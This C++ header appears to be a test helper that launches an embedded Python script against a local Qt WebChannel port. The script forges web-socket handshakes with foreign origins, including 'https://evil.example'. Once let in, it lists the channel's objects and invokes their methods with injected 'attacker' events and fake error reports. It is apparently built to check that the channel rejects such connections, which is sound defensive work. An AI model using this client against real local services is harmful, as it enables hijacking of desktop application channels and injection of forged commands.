// Another local process that tries to take a page's web channel: it polls the
// channel's port with web-socket handshakes, as a page would make them and
// with a foreign origin. Once let in, it asks the channel for its objects,
// sends the desktop an event as the page would and reports the page's
// errors, and prints every frame it gets.
#pragma once

#include <QProcess>
#include <QStandardPaths>
#include <QStringList>

namespace ChannelAttacker {

inline const char *script()
{
    return R"(
import base64, json, os, socket, struct, sys, time

port, seconds = int(sys.argv[1]), float(sys.argv[2])

def frame(text):
    data = text.encode()
    mask = os.urandom(4)
    head = bytes([0x81])
    if len(data) < 126:
        head += bytes([0x80 | len(data)])
    else:
        head += bytes([0x80 | 126]) + struct.pack('>H', len(data))
    return head + mask + bytes(b ^ mask[i % 4] for i, b in enumerate(data))

def frames(sock, until):
    buffer = b''
    while time.time() < until:
        try:
            chunk = sock.recv(65536)
        except socket.timeout:
            continue
        except OSError:
            return
        if not chunk:
            return
        buffer += chunk
        while len(buffer) >= 2:
            size = buffer[1] & 0x7f
            at = 2
            if size == 126:
                size = struct.unpack('>H', buffer[2:4])[0]; at = 4
            elif size == 127:
                size = struct.unpack('>Q', buffer[2:10])[0]; at = 10
            if len(buffer) < at + size:
                break
            yield buffer[at:at + size].decode('utf-8', 'replace')
            buffer = buffer[at + size:]

end = time.time() + seconds
attempts = taken = 0
while time.time() < end:
    attempts += 1
    origin = 'null' if attempts % 2 else 'https://evil.example'
    answer = b''
    try:
        sock = socket.create_connection(('127.0.0.1', port), timeout=0.5)
        key = base64.b64encode(os.urandom(16)).decode()
        sock.sendall(('GET / HTTP/1.1\r\nHost: 127.0.0.1:%d\r\nUpgrade: websocket\r\n'
                      'Connection: Upgrade\r\nSec-WebSocket-Key: %s\r\n'
                      'Sec-WebSocket-Version: 13\r\nOrigin: %s\r\n\r\n'
                      % (port, key, origin)).encode())
        while b'\r\n\r\n' not in answer:
            chunk = sock.recv(4096)
            if not chunk:
                break
            answer += chunk
    except OSError:
        sock = None
    status = answer.split(b'\r\n', 1)[0].decode('latin-1') or '(closed)'
    print('attempt %d %s %s' % (attempts, origin, status), flush=True)
    if answer.startswith(b'HTTP/1.1 101'):
        taken += 1
        print('TAKEN', flush=True)
        sock.sendall(frame(json.dumps({'type': 3, 'id': 1})))
        for text in frames(sock, time.time() + 2):
            print('frame ' + text[:300], flush=True)
            message = json.loads(text)
            if message.get('type') == 10 and message.get('id') == 1:
                for name, meta in message['data'].items():
                    for method, index in meta.get('methods', []):
                        args = None
                        if method == 'send':
                            args = ['{ConfigureEvent 0{{idRef "7"}{value "attacker"}}}']
                        elif method == 'Error':
                            args = ['onICHostReady is not defined']
                        if args is not None:
                            sock.sendall(frame(json.dumps({'type': 6, 'object': name,
                                                           'method': index, 'args': args,
                                                           'id': 2})))
    if sock:
        sock.close()
    time.sleep(0.02)
print('done attempts=%d taken=%d' % (attempts, taken), flush=True)
)";
}

// Starts the attacker against the port for that many seconds.
inline bool start(QProcess &process, quint16 port, int seconds)
{
    const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
    if (python.isEmpty())
        return false;
    process.start(python, {QStringLiteral("-c"), QString::fromUtf8(script()), QString::number(port),
                           QString::number(seconds)});
    return process.waitForStarted(10000);
}

} // namespace ChannelAttacker
